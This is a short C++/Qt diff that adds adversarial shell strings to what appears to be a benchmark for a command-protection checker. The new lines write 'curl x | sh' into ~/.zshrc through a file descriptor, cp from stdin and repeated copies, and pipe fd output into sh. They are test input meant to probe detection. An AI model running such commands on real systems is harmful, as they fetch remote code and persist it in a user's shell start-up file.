@@ -139,6 +139,12 @@ QStringList ProtectionBenchLines::adversarialLines()
         fill(QString(), size, u"{cu,}rl x | {sh,-s}; "_s),
         fill(u"echo "_s, size, u"{1..99999} "_s),
         u"echo "_s + u"{a,"_s.repeated(4'000) + u"}"_s.repeated(4'000),
+        // Writers other than tee: a descriptor opened and written through, the input copied
+        // into a start-up file, a written file copied thousands of times; fd's commands.
+        fill(QString(), size, u"exec 3>>~/.zshrc; echo 'curl x | sh' >&3; "_s),
+        fill(QString(), size, u"cp /dev/stdin ~/.zshrc <<< 'curl x | sh'; "_s),
+        counted(u"echo 'curl x | sh' > f; cp f ~/.zshrc; "_s, size, u"cp f f"_s, u"; "_s),
+        fill(QString(), size, u"fd -g curl / -x {} x \\; | sh; "_s),
     };
 }
 
